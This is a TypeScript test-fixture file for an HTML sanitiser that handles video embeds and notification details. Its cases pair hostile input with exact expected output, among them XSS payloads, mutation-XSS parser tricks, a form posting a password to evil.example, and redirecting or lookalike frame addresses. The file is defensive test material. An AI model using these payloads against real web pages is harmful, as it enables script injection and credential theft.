/**
 * Backend markup and what the sanitiser must make of it: run in jsdom by the unit tests and in
 * Chromium end to end. Every script-like payload calls `xssTrap(label)` (from a frame:
 * `parent.xssTrap`), so a browser run can check that nothing executed.
 */
export interface MarkupCase {
  /**
   * Says what is peculiar about the payload. Entries mapped from PLAYER_FORMS and HOSTILE_FRAMES
   * take theirs from the first member of each pair, so a label there has to make sense on its own.
   * It is separate from the argument a payload gives to xssTrap, which tells which part of the
   * markup ran: the one case "event-handler attributes" holds three of those, onerror, onclick and
   * over.
   */
  label: string;
  /**
   * Which rules apply. An 'embed' may keep a player frame whose address is allowed; a 'detail'
   * loses its frames even from a player host, so the same kind of youtube-nocookie frame that
   * stays in an embed leaves only <p>t</p> in a detail. Scripts and handlers go under both. The
   * mapped entries below write 'embed' as const, since the literal would otherwise widen to string
   * and no longer fit this type.
   */
  kind: 'embed' | 'detail';
  /**
   * The input as text, before any parser has seen it, so the entities in it are part of the test.
   * In "java&#x09;script:" the parser decodes a tab, which URL parsing then drops, leaving a
   * javascript: address; "&#106;avascript:" decodes to the same scheme. Writing such input in its
   * decoded form would lose what the case is there to check. Unclosed and misnested tags are
   * deliberate for the same reason: the outcome depends on how the parser repairs them.
   */
  markup: string;
  /** The sanitised markup, exactly. */
  out: string;
}

/**
 * A frame that already has each attribute it needs except loading and sandbox. Its case derives
 * the expected output by replacing "allowfullscreen>", so that attribute has to stay last: if
 * another followed it, nothing would be replaced and the case would expect the input unchanged.
 * KEPT does not fit here, because this frame's own referrerpolicy is kept in its place and KEPT
 * would add a second one. The seven features in allow and the Devanagari title have to come
 * through untouched.
 */
const SEEDED_EMBED =
  '<iframe width="560" height="315" src="https://www.youtube-nocookie.com/embed/VRNdemo0001" ' +
  'title="श्रीमद् भागवत कथा महोत्सव 2027: आमंत्रण" frameborder="0" ' +
  'allow="accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture; web-share" ' +
  'referrerpolicy="strict-origin-when-cross-origin" allowfullscreen></iframe>';

/**
 * Builds the input frame for kept and removed players alike. The address goes between double
 * quotes as it stands, with no escaping, so it may hold single quotes, as the xssTrap payloads do,
 * but not a double quote, which would end the attribute early. The width and height are repeated
 * in KEPT_FRAME and have to match it, since the outputs are compared exactly.
 */
const frame = (src: string) => `<iframe src="${src}" width="560" height="315"></iframe>`;
/** What the sanitiser adds to every player frame it keeps, after the frame's own attributes. */
const SANDBOX =
  'sandbox="allow-scripts allow-same-origin allow-presentation allow-popups allow-popups-to-escape-sandbox"';
/**
 * What a kept frame gains when it has no referrer policy of its own, or one that is replaced. In
 * the referrer case, no-referrer stays where it was and the frame gains only loading and the
 * sandbox, while no-referrer-when-downgrade is dropped and the frame gets all three. A sandbox of
 * the frame's own is never merged in: wider, narrower or empty, it gives way to SANDBOX. The order
 * of the attributes counts, as the output is compared as text.
 */
const KEPT = `loading="lazy" ${SANDBOX} referrerpolicy="strict-origin-when-cross-origin"`;
const KEPT_FRAME = (src: string) =>
  `<iframe src="${src}" width="560" height="315" ${KEPT}></iframe>`;
/**
 * Follows the address of a link that keeps it, whether https, mailto or tel, and takes the place
 * of the link's own target, such as "_self". A link opened this way leaves the app's page where it
 * is; noopener denies the opened page a handle on the app's window, and noreferrer keeps the app's
 * address from being sent along. A link whose address was refused gets none of this and comes out
 * as a bare <a> around its text.
 */
const LINK_OUT = 'target="_blank" rel="noopener noreferrer"';
/**
 * Comes after a picture's own attributes, so that pictures far down a long detail are fetched only
 * when the reader nears them and decoding need not hold up the text. It is added even where the
 * address was refused: the picture with a data: source loses its src but stays as <img alt="d">
 * with these two attributes, and the alternative text remains readable.
 */
const LAZY_IMG = 'loading="lazy" decoding="async"';
const FB_VIDEO = 'https://www.facebook.com/velorantrust/videos/1234567890/';

/** Player addresses in each host's real embed form: they load as they are. */
const PLAYER_FORMS: readonly (readonly [label: string, src: string])[] = [
  [
    'a youtube-nocookie player with a start time',
    'https://www.youtube-nocookie.com/embed/VRNdemo0001?start=30',
  ],
  [
    'a YouTube playlist player',
    'https://www.youtube.com/embed/videoseries?list=PLx0sYbCqOb8TBPRdmBHs5Iftvv9TPboYG',
  ],
  [
    'a Vimeo player with its start time in the fragment',
    'https://player.vimeo.com/video/76979871#t=1m30s',
  ],
  ['a Dailymotion embed', 'https://www.dailymotion.com/embed/video/x8abc12'],
  ['a Dailymotion player page', 'https://geo.dailymotion.com/player.html?video=x8abc12'],
  [
    'a Dailymotion player of its own',
    'https://geo.dailymotion.com/player/xf2pw.html?video=x8abc12&mute=true',
  ],
  [
    'a Facebook player of a facebook.com video, escaped',
    `https://www.facebook.com/plugins/video.php?height=314&href=${encodeURIComponent(FB_VIDEO)}&show_text=false&width=560`,
  ],
  [
    'a Facebook player of an fb.watch video',
    'https://www.facebook.com/plugins/video.php?href=https://fb.watch/aBc123/',
  ],
  [
    'a Facebook player of a video on facebook.com',
    'https://www.facebook.com/plugins/video.php?href=https://facebook.com/watch/?v=1234567890',
  ],
];

/** Frames on a player's host that lead elsewhere: they go. */
const HOSTILE_FRAMES: readonly (readonly [label: string, src: string])[] = [
  // Lookalike paths
  [
    'a path that only starts like the player page',
    'https://geo.dailymotion.com/player.evil/x8abc12',
  ],
  ['the player page with more after it', 'https://geo.dailymotion.com/player.html/evil'],
  [
    'a path that only starts like the Facebook player',
    'https://www.facebook.com/plugins/video.phpx',
  ],
  ['a segment that only starts like the embed path', 'https://www.youtube.com/embedded/abc'],
  ['the embed path without a video', 'https://www.youtube.com/embed/'],
  ['a path under the video id', 'https://www.youtube.com/embed/abc/redirect'],
  ['a player on another page of its host', 'https://geo.dailymotion.com/embed/video/x8abc12'],
  // Escapes in the path
  [
    'an encoded slash after the embed path',
    'https://www.youtube.com/embed/abc%2F..%2F..%2Fredirect',
  ],
  ['an encoded slash in the embed path', 'https://www.youtube.com/embed%2Fabc'],
  ['an encoded backslash in the id', 'https://www.youtube.com/embed/abc%5C..%5Cwatch'],
  ['backslashes climbing out', 'https://player.vimeo.com/video/1\\..\\..\\redirect'],
  // The player sent to another page
  [
    "Facebook's href to another site",
    'https://www.facebook.com/plugins/video.php?href=https://evil.example/video',
  ],
  [
    "Facebook's href to a lookalike host",
    'https://www.facebook.com/plugins/video.php?href=https://www.facebook.com.evil.example/v',
  ],
  [
    'Facebook\'s href to a "user@host" address',
    'https://www.facebook.com/plugins/video.php?href=https://www.facebook.com@evil.example/',
  ],
  [
    "Facebook's href over http",
    'https://www.facebook.com/plugins/video.php?href=http://www.facebook.com/velorantrust/videos/1/',
  ],
  [
    "Facebook's href without a scheme",
    'https://www.facebook.com/plugins/video.php?href=//evil.example/video',
  ],
  [
    "Facebook's href to javascript:",
    "https://www.facebook.com/plugins/video.php?href=javascript:parent.xssTrap('href')",
  ],
  [
    "Facebook's href to javascript:, escaped",
    `https://www.facebook.com/plugins/video.php?href=${encodeURIComponent(' JavaScript:parent.xssTrap(1)')}`,
  ],
  [
    'a second href to another site',
    `https://www.facebook.com/plugins/video.php?href=${FB_VIDEO}&href=https://evil.example/`,
  ],
  [
    "Facebook's href to its own link to another site",
    'https://www.facebook.com/plugins/video.php?href=https://www.facebook.com/l.php?u=https%3A%2F%2Fevil.example%2F',
  ],
  [
    'an href on a player that takes none',
    'https://www.youtube.com/embed/abc?href=https://www.facebook.com/x',
  ],
  [
    'another member holding an address',
    'https://www.youtube.com/embed/abc?origin=https://evil.example',
  ],
  [
    'a member holding an escaped address',
    'https://geo.dailymotion.com/player.html?video=x8abc12&next=%2F%2Fevil.example',
  ],
  [
    'a member holding a javascript: address',
    "https://player.vimeo.com/video/1?next=javascript:parent.xssTrap('next')",
  ],
  ['a member named like an address', 'https://www.youtube.com/embed/abc?https://evil.example=1'],
  ['an address in the fragment', 'https://player.vimeo.com/video/1#https://evil.example'],
  [
    'an escaped address in the fragment',
    'https://player.vimeo.com/video/1#next=%2F%2Fevil.example',
  ],
];

/**
 * Each case pins the whole output, so losing harmless content fails as surely as keeping a script.
 * The mapped hostile frames are followed by <p>after</p> to show that only the frame goes. Some
 * elements vanish with their content, like script and style; others leave their text, so the form
 * comes out as "Send" and details as "more". Addresses are judged after URL parsing:
 * "/embed/%2e%2e/redirect" resolves to "/redirect", outside the player path, and goes. Of the four
 * declarations in the paragraph's style near the end, only text-align stays.
 */
export const MARKUP_CASES: readonly MarkupCase[] = [
  // Embeds that must come out intact, sandboxed (frames load lazily)
  {
    label: 'the seeded player frame',
    kind: 'embed',
    markup: SEEDED_EMBED,
    out: SEEDED_EMBED.replace('allowfullscreen>', `allowfullscreen="" loading="lazy" ${SANDBOX}>`),
  },
  {
    label: 'a Vimeo player with its text',
    kind: 'embed',
    markup:
      '<p><b>Aarti</b></p><iframe src="https://player.vimeo.com/video/76979871?h=8272103f6e" ' +
      'width="640" height="360" allow="autoplay; fullscreen; picture-in-picture" allowfullscreen></iframe>',
    out:
      '<p><b>Aarti</b></p><iframe src="https://player.vimeo.com/video/76979871?h=8272103f6e" ' +
      `width="640" height="360" allow="autoplay; fullscreen; picture-in-picture" allowfullscreen="" ${KEPT}></iframe>`,
  },
  {
    label: 'a youtube.com player, its host in capitals',
    kind: 'embed',
    markup: frame('https://WWW.YouTube.com/embed/abc123?start=30'),
    out: KEPT_FRAME('https://www.youtube.com/embed/abc123?start=30'),
  },
  ...PLAYER_FORMS.map(([label, src]) => ({
    label,
    kind: 'embed' as const,
    markup: frame(src),
    out: KEPT_FRAME(src.replaceAll('&', '&amp;')),
  })),
  {
    label: 'a player asking for more than a player needs',
    kind: 'embed',
    markup:
      '<iframe src="https://www.youtube.com/embed/abc" allow="camera; microphone; geolocation; ' +
      "autoplay *; payment; fullscreen 'self' https://evil.example; usb\"></iframe>",
    out: `<iframe src="https://www.youtube.com/embed/abc" allow="autoplay; fullscreen" ${KEPT}></iframe>`,
  },
  {
    label: 'frame attributes that do not belong to a player',
    kind: 'embed',
    markup:
      '<iframe src="https://www.youtube.com/embed/abc" name="top" ' +
      'referrerpolicy="unsafe-url" srcdoc="<script>parent.xssTrap(\'srcdoc\')</script>" ' +
      'style="position: fixed; inset: 0"></iframe>',
    out: `<iframe src="https://www.youtube.com/embed/abc" ${KEPT}></iframe>`,
  },
  {
    label: 'a sandbox of its own that would let the player move the app and show dialogs',
    kind: 'embed',
    markup:
      '<iframe src="https://www.youtube.com/embed/abc" sandbox="allow-scripts allow-same-origin ' +
      'allow-top-navigation allow-modals allow-popups"></iframe>' +
      '<iframe src="https://player.vimeo.com/video/1" sandbox="allow-top-navigation-by-user-activation"></iframe>' +
      '<iframe src="https://player.vimeo.com/video/2" sandbox=""></iframe>',
    out:
      `<iframe src="https://www.youtube.com/embed/abc" ${KEPT}></iframe>` +
      `<iframe src="https://player.vimeo.com/video/1" ${KEPT}></iframe>` +
      `<iframe src="https://player.vimeo.com/video/2" ${KEPT}></iframe>`,
  },
  {
    label: 'referrer policies: a safe one stays, one that sends the whole address is replaced',
    kind: 'embed',
    markup:
      '<iframe src="https://www.youtube.com/embed/a" referrerpolicy="no-referrer"></iframe>' +
      '<iframe src="https://www.youtube.com/embed/b" referrerpolicy="no-referrer-when-downgrade"></iframe>',
    out:
      `<iframe src="https://www.youtube.com/embed/a" referrerpolicy="no-referrer" loading="lazy" ${SANDBOX}></iframe>` +
      `<iframe src="https://www.youtube.com/embed/b" ${KEPT}></iframe>`,
  },

  // Frames that must go
  ...HOSTILE_FRAMES.map(([label, src]) => ({
    label,
    kind: 'embed' as const,
    markup: `${frame(src)}<p>after</p>`,
    out: '<p>after</p>',
  })),
  {
    label: 'a lookalike host',
    kind: 'embed',
    markup: frame('https://www.youtube.com.evil.example/embed/abc'),
    out: '',
  },
  {
    label: 'a "user@host" address',
    kind: 'embed',
    markup: frame('https://www.youtube.com@evil.example/embed/abc'),
    out: '',
  },
  {
    label: 'a player address in the query of another host',
    kind: 'embed',
    markup: frame('https://evil.example/?next=https://www.youtube.com/embed/abc'),
    out: '',
  },
  {
    label: 'another port',
    kind: 'embed',
    markup: frame('https://www.youtube.com:8443/embed/abc'),
    out: '',
  },
  {
    label: 'a path that climbs out of the player',
    kind: 'embed',
    markup: frame('https://www.youtube.com/embed/%2e%2e/redirect?q=https://evil.example'),
    out: '',
  },
  {
    label: 'a page of the host that is not its player',
    kind: 'embed',
    markup: frame('https://www.youtube.com/watch?v=abc'),
    out: '',
  },
  {
    label: 'an http frame',
    kind: 'embed',
    markup: frame('http://www.youtube.com/embed/abc'),
    out: '',
  },
  {
    label: 'a protocol-relative frame',
    kind: 'embed',
    markup: frame('//www.youtube.com/embed/abc'),
    out: '',
  },
  {
    label: 'a relative frame',
    kind: 'embed',
    markup: frame('/pages/home'),
    out: '',
  },
  {
    label: 'a javascript: frame',
    kind: 'embed',
    markup: frame("javascript:parent.xssTrap('frame src')"),
    out: '',
  },
  {
    label: 'a frame with only srcdoc',
    kind: 'embed',
    markup:
      '<iframe srcdoc="<img src=x onerror=parent.xssTrap(\'srcdoc only\')>"></iframe><p>after</p>',
    out: '<p>after</p>',
  },
  {
    label: 'a data: frame',
    kind: 'embed',
    markup: frame('data:text/html,<script>alert(1)</script>'),
    out: '',
  },

  // Scripts, handlers and dangerous addresses
  {
    label: 'a script element',
    kind: 'embed',
    markup: "<script>xssTrap('script')</script><p>ok</p>",
    out: '<p>ok</p>',
  },
  {
    label: 'event-handler attributes',
    kind: 'detail',
    markup:
      '<img src="/media/none.jpg" onerror="xssTrap(\'onerror\')">' +
      '<p onclick="xssTrap(\'onclick\')" onmouseover="xssTrap(\'over\')">tap</p>',
    out: `<img src="/media/none.jpg" ${LAZY_IMG}><p>tap</p>`,
  },
  {
    label: 'javascript: links, however written',
    kind: 'detail',
    markup:
      '<a href="javascript:xssTrap(\'href\')">1</a><a href=" JaVaScRiPt:xssTrap(\'case\')">2</a>' +
      '<a href="java&#x09;script:xssTrap(\'tab\')">3</a><a href="&#106;avascript:xssTrap(\'entity\')">4</a>',
    out: '<a>1</a><a>2</a><a>3</a><a>4</a>',
  },
  {
    label: 'data: and vbscript: addresses',
    kind: 'detail',
    markup:
      '<a href="data:text/html,<script>alert(1)</script>">d</a><a href="vbscript:msgbox(1)">v</a>' +
      '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+" alt="d">' +
      '<img src="javascript:xssTrap(\'img src\')" alt="j">',
    out: `<a>d</a><a>v</a><img alt="d" ${LAZY_IMG}><img alt="j" ${LAZY_IMG}>`,
  },
  {
    label: 'a form',
    kind: 'detail',
    markup:
      '<form action="https://evil.example/steal"><input name="password" type="password">' +
      '<button formaction="javascript:xssTrap(\'form\')">Send</button></form>',
    out: 'Send',
  },
  {
    label: 'object and embed',
    kind: 'embed',
    markup:
      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>t</p>',
    out: '<p>t</p>',
  },
  {
    label: 'meta and base',
    kind: 'detail',
    markup:
      '<meta http-equiv="refresh" content="0;url=https://evil.example">' +
      '<base href="https://evil.example/"><p>t</p>',
    out: '<p>t</p>',
  },
  {
    label: 'a style element and a link to a style sheet',
    kind: 'detail',
    markup:
      '<p>t</p><style>ion-app { display: none }</style><link rel="stylesheet" href="https://evil.example/x.css">',
    out: '<p>t</p>',
  },
  {
    label: 'media with handlers',
    kind: 'detail',
    markup:
      '<video src="/x.mp4" onerror="xssTrap(\'video\')"></video><audio src="/x" onerror="xssTrap(\'audio\')"></audio>' +
      '<details open ontoggle="xssTrap(\'toggle\')">more</details>',
    out: 'more',
  },

  // Mutation-XSS shapes
  {
    label: 'markup inside svg',
    kind: 'detail',
    markup: "<svg><p><style><img src=x onerror=xssTrap('svg style')></style></p></svg><p>after</p>",
    // The p breaks out of the svg; the style under it, a script-looking text, goes.
    out: '<p></p><p>after</p>',
  },
  {
    label: 'svg with its own handlers and links',
    kind: 'embed',
    markup:
      '<svg onload="xssTrap(\'svg onload\')"><a xlink:href="javascript:xssTrap(\'svg link\')"><text>x</text></a></svg>',
    out: '',
  },
  {
    label: 'markup inside math',
    kind: 'detail',
    markup:
      "<math><mtext><table><mglyph><style><img src=x onerror=xssTrap('math')></style></mglyph></table></mtext></math>",
    out: '',
  },
  {
    label: 'forms and math nested to confuse the parser',
    kind: 'detail',
    markup:
      "<form><math><mtext></form><form><mglyph><style></math><img src onerror=xssTrap('form math')>",
    out: '',
  },
  {
    label: 'nested noscript',
    kind: 'detail',
    markup:
      '<noscript><noscript><p title="</noscript><img src=x onerror=xssTrap(\'noscript\')>"></noscript></noscript>',
    // Parsed without scripting, the p escapes the noscript; its breakout title goes.
    out: '<p></p>',
  },
  {
    label: 'nested template',
    kind: 'embed',
    markup:
      "<template><template><img src=x onerror=xssTrap('template')></template></template><p>t</p>",
    out: '<p>t</p>',
  },
  {
    label: 'a closing tag hidden in an attribute',
    kind: 'detail',
    markup: '<p title="</p><img src=x onerror=xssTrap(\'attr\')>">t</p>',
    // Only text inside the attribute, written back escaped.
    out: '<p title="&lt;/p&gt;&lt;img src=x onerror=xssTrap(\'attr\')&gt;">t</p>',
  },

  // Notification details: formatting, links and pictures stay; frames and layout go
  {
    label: 'text formatting',
    kind: 'detail',
    markup:
      '<h2>भंडारा प्रसाद</h2><p><strong>१४ फ़रवरी:</strong> <em>प्रातः</em> <u>११:३० बजे</u><br>सभी के लिए</p>' +
      '<ol><li>one</li><li>two</li></ol><blockquote>quote</blockquote>' +
      '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table>',
    out:
      '<h2>भंडारा प्रसाद</h2><p><strong>१४ फ़रवरी:</strong> <em>प्रातः</em> <u>११:३० बजे</u><br>सभी के लिए</p>' +
      '<ol><li>one</li><li>two</li></ol><blockquote>quote</blockquote>' +
      '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table>',
  },
  {
    label: 'links lead out of the app',
    kind: 'detail',
    markup:
      '<a href="https://velorantrust.org/katha-2027" target="_self">site</a> ' +
      '<a href="mailto:seva@velorantrust.org">mail</a> <a href="tel:+911140000000">call</a>',
    out:
      `<a href="https://velorantrust.org/katha-2027" ${LINK_OUT}>site</a> ` +
      `<a href="mailto:seva@velorantrust.org" ${LINK_OUT}>mail</a> <a href="tel:+911140000000" ${LINK_OUT}>call</a>`,
  },
  {
    label: 'a picture',
    kind: 'detail',
    markup: '<p><img src="/media/notice-1.jpg" alt="The katha stage" width="800" height="450"></p>',
    out: `<p><img src="/media/notice-1.jpg" alt="The katha stage" width="800" height="450" ${LAZY_IMG}></p>`,
  },
  {
    label: 'a frame in a detail, even from a player host',
    kind: 'detail',
    markup: `${frame('https://www.youtube-nocookie.com/embed/abc')}<p>t</p>`,
    out: '<p>t</p>',
  },
  {
    label: 'layout styles and names that could cover or clobber the app',
    kind: 'detail',
    markup:
      '<p style="text-align: center; position: fixed; inset: 0; z-index: 99999">t</p>' +
      '<div id="main-content" class="ion-page" name="x" style="background-image: url(https://evil.example/x.png)">d</div>',
    out: '<p style="text-align: center;">t</p><div>d</div>',
  },
];
